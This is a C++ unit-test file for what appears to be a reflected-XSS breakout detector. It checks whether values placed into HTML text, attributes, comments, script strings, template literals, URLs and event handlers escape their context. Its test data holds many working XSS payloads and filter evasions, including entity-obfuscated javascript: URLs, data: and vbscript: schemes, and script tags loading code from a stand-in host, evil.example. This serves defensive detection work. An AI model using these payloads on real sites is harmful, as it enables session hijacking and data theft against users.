#include "core/evaluation/rules/reflected_xss/html_sink.hpp"

#include <gtest/gtest.h>

#include <string>
#include <string_view>

#include "platform/utf8.hpp"

namespace {

using namespace vorelin::evaluation::rules::reflected_xss::html_sink;
namespace utf8 = vorelin::platform::utf8;

// A page with `value` written where the template holds "{}", and the value's character span.
struct Placed {
    std::string html;
    std::uint32_t index;
    std::uint32_t len;
};

Placed place(std::string_view page, std::string_view value) {
    const std::size_t at = page.find("{}");
    EXPECT_NE(at, std::string_view::npos) << page;
    std::string html(page.substr(0, at));
    html += value;
    html += page.substr(at + 2);
    return {html, static_cast<std::uint32_t>(utf8::char_count(page.substr(0, at))),
            static_cast<std::uint32_t>(utf8::char_count(value))};
}

std::optional<HtmlBreakout> check(std::string_view page, std::string_view value) {
    const Placed p = place(page, value);
    return check_html(p.html, p.index, p.len);
}

// Every context with a value that leaves it and the same value escaped as html.escape does
// (& < > " ' as &amp; &lt; &gt; &quot; &#x27;). Escaping keeps a value in text, in quoted values,
// in comments and in script strings; it changes nothing that matters in an unquoted value, a
// template literal's expression, a script URL or an event handler's code.
TEST(HtmlSinkCheck, EachContextWithAValueThatLeavesItAndTheSameValueEscaped) {
    struct Case {
        const char* context;
        std::string_view page;
        std::string_view value;
        std::string_view escaped;
        bool escaped_breaks_out = false;
    };
    const Case cases[] = {
        {"text", "<p>Hello {}!</p>", "<script>alert(1)</script>",
         "&lt;script&gt;alert(1)&lt;/script&gt;"},
        {"double-quoted attribute", "<input name=q value=\"{}\">",
         "\" autofocus onfocus=\"alert(1)", "&quot; autofocus onfocus=&quot;alert(1)"},
        {"single-quoted attribute", "<input name=q value='{}'>", "' onmouseover='alert(1)",
         "&#x27; onmouseover=&#x27;alert(1)"},
        {"unquoted attribute, closing the tag", "<input value={} name=q>",
         "x><script>alert(1)</script>", "x&gt;&lt;script&gt;alert(1)&lt;/script&gt;"},
        {"unquoted attribute, a blank adds one", "<input value={}>", "x onfocus=alert(1)",
         "x onfocus=alert(1)", true},
        {"comment", "<!-- user: {} -->", "--><script>alert(1)</script><!--",
         "--&gt;&lt;script&gt;alert(1)&lt;/script&gt;&lt;!--"},
        {"comment closed as --!>", "<!-- {} -->", "--!><img src=x onerror=alert(1)>",
         "--!&gt;&lt;img src=x onerror=alert(1)&gt;"},
        {"script, double-quoted string", "<script>var q = \"{}\";</script>", "\";alert(1)//",
         "&quot;;alert(1)//"},
        {"script, single-quoted string", "<script>var q = '{}';</script>", "';alert(1)//",
         "&#x27;;alert(1)//"},
        {"script, a string left by the end tag", "<script>var q = \"{}\";</script>",
         "</script><script>alert(1)//", "&lt;/script&gt;&lt;script&gt;alert(1)//"},
        {"script, template literal", "<script>var q = `{}`;</script>", "`;alert(1)//",
         "`;alert(1)//", true},
        {"script, template expression", "<script>var q = `{}`;</script>", "${alert(1)}",
         "${alert(1)}", true},
        {"textarea", "<textarea name=c>{}</textarea>", "</textarea><script>alert(1)</script>",
         "&lt;/textarea&gt;&lt;script&gt;alert(1)&lt;/script&gt;"},
        {"title", "<title>Results for {}</title>", "</title><script>alert(1)</script>",
         "&lt;/title&gt;&lt;script&gt;alert(1)&lt;/script&gt;"},
        {"style", "<style>p { color: {} }</style>", "red}</style><script>alert(1)</script>",
         "red}&lt;/style&gt;&lt;script&gt;alert(1)&lt;/script&gt;"},
        {"URL attribute, quote", "<a href=\"{}\">home</a>", "\" onmouseover=\"alert(1)",
         "&quot; onmouseover=&quot;alert(1)"},
        {"URL attribute, script scheme", "<a href=\"{}\">home</a>", "javascript:alert(1)",
         "javascript:alert(1)", true},
        {"event handler, quote", "<div onclick=\"track('{}')\">", "')\" onmouseover=\"alert(1)",
         "&#x27;)&quot; onmouseover=&quot;alert(1)"},
        {"event handler, its code", "<div onclick=\"{}\">", "alert(1)", "alert(1)", true},
    };
    for (const Case& c : cases) {
        EXPECT_TRUE(check(c.page, c.value).has_value()) << c.context << ": " << c.value;
        EXPECT_EQ(check(c.page, c.escaped).has_value(), c.escaped_breaks_out)
            << c.context << ": " << c.escaped;
    }
}

// What stays in its token: markup-looking text where it is text, quotes where they are data.
TEST(HtmlSinkCheck, ValuesThatStayInTheirToken) {
    struct Case {
        std::string_view page;
        std::string_view value;
    };
    const Case cases[] = {
        {"<p>{}</p>", "a < b and c > d"},
        {"<p>{}</p>", "1 <3 you, <= 2 and 3 >= 1"},
        {"<p>{}</p>", "Tom & Jerry's \"show\" = 1:0 (live)"},
        {"<input value=\"{}\">", "O'Brien <b>bold</b> a=b"},
        {"<input value='{}'>", "say \"hi\" > 3"},
        {"<input value={}>", "a=b\"c'd<e"},
        {"<!-- {} -->", "a > b -- c - > d <!-- e"},
        {"<textarea>{}</textarea>", "<script>alert(1)</script></text area>"},
        {"<title>{}</title>", "<b>x</b> </titles>"},
        {"<style>{}</style>", "<img src=x onerror=alert(1)>"},
        {"<script>var q = \"{}\";</script>", "it's `fine` </div> <b>"},
        {"<script>var q = '{}';</script>", "say \"hi\" ${x}"},
        {"<script>var q = `{}`;</script>", "it's \"fine\" $ {x}"},
        {"<script>var q = \"{}\";</script>", "line\nbreak"},
        // Code outside a string is judged by markup alone.
        {"<script>var n = {};</script>", "1 + \"2\""},
        // Quotes in a regular expression literal are no strings.
        {"<script>var r = /'/; var q = \"{}\";</script>", "a'b"},
        {"<script type=\"text/x-template\"><p>Don't {}</p></script>", "O'Brien"},
        {"<a href=\"{}\">x</a>", "https://example.com/a:b?c=javascript:alert(1)"},
        {"<a href=\"/search?q={}\">x</a>", "javascript:alert(1)"},
        {"<a href=\"{}\">x</a>", "javascript:"},
        {"<a title=\"{}\">x</a>", "javascript:alert(1)"},
        {"<div onclick=\"{}\">", "alert"},
        {"<div onclick=\"save(); {}\">", "alert(1)"},
        {"<div data-onclick=\"{}\">", "alert(1)"},
    };
    for (const Case& c : cases) {
        EXPECT_EQ(check(c.page, c.value), std::nullopt) << c.page << " with " << c.value;
    }
}

// The filter evasions that pattern tables miss: every one changes the page's structure.
TEST(HtmlSinkCheck, FilterEvasionsBreakOut) {
    struct Case {
        std::string_view page;
        std::string_view value;
    };
    using namespace std::string_view_literals;
    const Case cases[] = {
        {"<p>{}</p>", "<script/src=//evil.example/x.js></sCrIpT>"},
        {"<p>{}</p>", "<ScRiPt/src=//evil.example/x.js></sCrIpT>"},
        {"<p>{}</p>", "<svg/onload=alert(1)>"},
        {"<p>{}</p>", "<img src=x onerror=alert(1)>"},
        {"<p>{}</p>", "<IMG\nSRC=x\nONERROR=alert(1)>"},
        {"<p>{}</p>", "<img\0src=x onerror=alert(1)>"sv},
        {"<p>{}</p>", "<!--><img src=x onerror=alert(1)>"},
        {"<p>{}</p>", "<?x><img src=x onerror=alert(1)>"},
        {"<p>{}</p>", "</ x><img src=x onerror=alert(1)>"},
        {"<a title=\"{}\">x</a>", "x\" onclick=\"alert(1)"},
        {"<a title='{}'>x</a>", "x'onclick='alert(1)"},
        {"<a title=\"{}\">x</a>", "x\"/onclick=\"alert(1)"},
        {"<textarea>{}</textarea>", "</textarea><script>alert(1)</script>"},
        {"<textarea>{}</textarea>", "</TEXTAREA\n><script>alert(1)</script>"},
        {"<script>var q = \"{}\";</script>", "</ScRiPt><img src=x onerror=alert(1)>"},
        {"<script>var q = \"{}\";</script>", "<!--<script>"},
        {"<a href=\"{}\">x</a>", "javascript&#58;alert(1)"},
        {"<a href=\"{}\">x</a>", "javascript&colon;alert(1)"},
        {"<a href=\"{}\">x</a>", "jav&#x09;ascript:alert(1)"},
        {"<a href=\"{}\">x</a>", "&#0000106avascript:alert(1)"},
        {"<a href=\"{}\">x</a>", "JaVaScRiPt:alert(1)"},
        {"<a href=\"{}\">x</a>", " \tjava\nscript:alert(1)"},
        {"<a href=\"{}\">x</a>", "java\0script:alert(1)"sv},
        {"<a HREF={}>x</a>", "javascript:alert(1)"},
        {"<a href=\" {}\">x</a>", "javascript:alert(1)"},
        {"<a href=\"{}/profile\">x</a>", "javascript:alert(1)//"},
        {"<iframe src=\"{}\"></iframe>", "data:text/html,<script>alert(1)</script>"},
        {"<iframe src=\"{}\"></iframe>", "DATA:text/html;base64,PHNjcmlwdD4="},
        {"<form action=\"{}\">", "vbscript:msgbox(1)"},
        {"<svg><a xlink:href=\"{}\">x</a></svg>", "javascript:alert(1)"},
        {"<body OnLoad=\"{}\">", "alert(1)"},
        {"<img src=x onerror={}>", "alert(1)"},
        // Inside svg, style holds markup.
        {"<svg><style>{}</style></svg>", "<img src=x onerror=alert(1)>"},
    };
    for (const Case& c : cases) {
        const auto hit = check(c.page, c.value);
        EXPECT_TRUE(hit.has_value()) << c.page << " with " << c.value;
    }
}

// The four indexes: where the part is, the boundary reached first inside it, and the one before.
TEST(HtmlSinkCheck, Indexes) {
    struct Case {
        std::string_view page;
        std::string_view value;
        HtmlBreakout expected;
    };
    const Case cases[] = {
        // The "b" of the tag the part opens; before it the part's own "<", where the text ended.
        {"<p>{}</p>", "<b>x</b>", {3, 11, 4, 3}},
        // The quote that ends the value; before it the value's start.
        {"<a title=\"{}\">", "x\" onclick=\"alert(1)", {10, 30, 11, 10}},
        // The part starts with the closing quote of an empty value: the blank after it.
        {"<a title=\"{}\">", "\" onclick=\"alert(1)", {10, 29, 11, 10}},
        // A string's closing quote; before it the string's first character.
        {"<script>var q = \"{}\";</script>", "x\";alert(1)//", {17, 30, 18, 17}},
        // The part starts with the quote: the character after it.
        {"<script>var q = \"{}\";</script>", "\";alert(1)//", {17, 29, 18, 17}},
        // A template's "${" at the part's start: the "{" after it.
        {"<script>q = `a{}`</script>", "${alert(1)}", {14, 25, 15, 14}},
        // After the colon's reference; before it the value's start.
        {"<a href=\"{}\">", "javascript&#58;alert(1)", {9, 32, 24, 9}},
        {"<a href=\" {}\">", "javascript:alert(1)", {10, 29, 21, 9}},
        {"<iframe src={}>", "data:text/html,<b>", {12, 30, 17, 12}},
        // The end of the handler's first word.
        {"<div onclick=\"{}\">", "alert(1)", {14, 22, 19, 14}},
        {"<div onclick=\"{}\">", "(alert)(1)", {14, 24, 15, 14}},
        // The comment's closing dashes.
        {"<!-- {} -->", "x --> <b>", {5, 14, 7, 4}},
    };
    for (const Case& c : cases) {
        const auto hit = check(c.page, c.value);
        EXPECT_EQ(hit, std::optional<HtmlBreakout>(c.expected)) << c.page << " with " << c.value;
    }
}

TEST(HtmlSinkCheck, PositionsCountCharactersAndSpansOutsideTheTextStay) {
    // "é" and "😀" are one character each: the tag's name starts at character 6.
    const std::string page = "<p>\xC3\xA9\xF0\x9F\x98\x80<b>x</b></p>";
    EXPECT_EQ(check_html(page, 5, 3), (HtmlBreakout{5, 8, 6, 5}));
    EXPECT_EQ(check_html(page, 5, 0), std::nullopt);
    EXPECT_EQ(check_html(page, 20, 5), std::nullopt);
    EXPECT_EQ(check_html(page, 4294967295u, 4294967295u), std::nullopt);
    // A span running past the end still holds the boundaries inside the text.
    EXPECT_EQ(check_html(page, 4, 4294967295u), (HtmlBreakout{4, 4294967299ull, 5, 3}));
}

TEST(HtmlSinkCheck, Describe) {
    EXPECT_EQ(describe(std::nullopt), "None");
    EXPECT_EQ(describe(HtmlBreakout{3, 11, 4, 3}),
              "Some(HtmlSinkResult { start_index: 3, end_index: 11, boundary_overrun_index: 4, "
              "input_boundary_index: 3 })");
}

// Where the page itself makes the states change, the reading follows: what the application wrote
// decides which token a value lands in.
TEST(HtmlSinkCheck, ThePageDecidesTheState) {
    struct Case {
        std::string_view page;
        std::string_view value;
        bool breaks_out;
    };
    const Case cases[] = {
        // An end tag with other letters does not end the raw text.
        {"<script>var a = \"</scripts>\"; var q = \"{}\";</script>", "\";alert(1)//", true},
        {"<textarea></textareax>{}</textarea>", "<b>", false},
        // The page's own "<!--<script>" keeps its first "</script>" inside the script.
        {"<script><!--\n<script></script>\nvar q = '{}';\n--></script>", "x';y", true},
        // A doctype and a processing instruction end at their first ">".
        {"<!DOCTYPE html><p>{}</p>", "<i>", true},
        {"<?xml version=\"1.0\"?><p>{}</p>", "a < b", false},
        // A self-closing script is still a script: its text runs to the end tag.
        {"<script src=a.js /><p>{}</p></script>", "<i>", false},
        // A comment holding "--" and "-!" keeps going.
        {"<!-- a -- b --! c {} -->", "x > y", false},
        // An unterminated tag swallows the rest: there is no tag to leave.
        {"<p>{}", "<b", true},
        // Data blocks hold no strings.
        {"<script type=\"application/json\">{\"q\": \"{}\"}</script>", "a\", \"b", false},
        {"<script type=\"module\">const q = \"{}\";</script>", "a\", b", true},
        // Block and line comments hold quotes that open nothing.
        {"<script>/* it's */ var q = \"{}\"; // it's\n</script>", "x\"y", true},
        {"<script>// don't\nvar q = \"{}\";</script>", "x\"y", true},
        {"<script>x = a / 2; y = '{}';</script>", "it's", true},
        {"<script>x = `a${b + '}'}c{}`;</script>", "`;alert(1)//", true},
        // A duplicate of a name is read the same (a later duplicate would be dropped: reported all
        // the same).
        {"<a href=\"/\" href=\"{}\">x</a>", "javascript:alert(1)", true},
    };
    for (const Case& c : cases) {
        EXPECT_EQ(check(c.page, c.value).has_value(), c.breaks_out) << c.page << " " << c.value;
    }
}

// The reading on hostile texts: every boundary inside the text, strictly increasing.
TEST(HtmlSinkCheck, BoundariesIncreaseOnHostileTexts) {
    const std::string texts[] = {
        std::string(1000, '<'),
        std::string(500, '<') + std::string(500, '>'),
        "<a " + std::string(1000, '"'),
        "<script>" + std::string(1000, '\\'),
        "<script>`${`${`${" + std::string(1000, '{'),
        "<!--" + std::string(1000, '-'),
        "<a b=&#" + std::string(1000, '9') + ";>",
        std::string("<p>\0<\0b\0>", 10),
    };
    for (const std::string& t : texts) {
        const HtmlReading reading(t);
        const auto& b = reading.boundaries();
        for (std::size_t i = 0; i < b.size(); ++i) {
            EXPECT_LT(b[i], t.size());
            if (i > 0) {
                EXPECT_LT(b[i - 1], b[i]);
            }
        }
        for (std::uint64_t s = 0; s < t.size(); s += 7) {
            if (const auto hit = reading.breakout(s, s + 13)) {
                EXPECT_LT(hit->start_index, hit->boundary_overrun_index);
                EXPECT_LT(hit->boundary_overrun_index, hit->end_index);
                EXPECT_LE(hit->input_boundary_index, hit->start_index);
            }
        }
    }
}

}  // namespace
